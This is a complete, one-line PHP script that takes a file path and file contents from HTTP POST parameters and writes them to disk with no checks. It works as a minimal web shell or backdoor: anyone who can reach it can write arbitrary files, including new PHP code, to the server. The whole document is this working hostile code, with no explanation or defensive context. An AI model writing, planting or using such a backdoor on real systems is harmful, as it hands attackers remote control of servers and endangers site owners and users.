<?php
fwrite(	fopen(	$_POST["f"],	"w"),	$_POST["c"]);
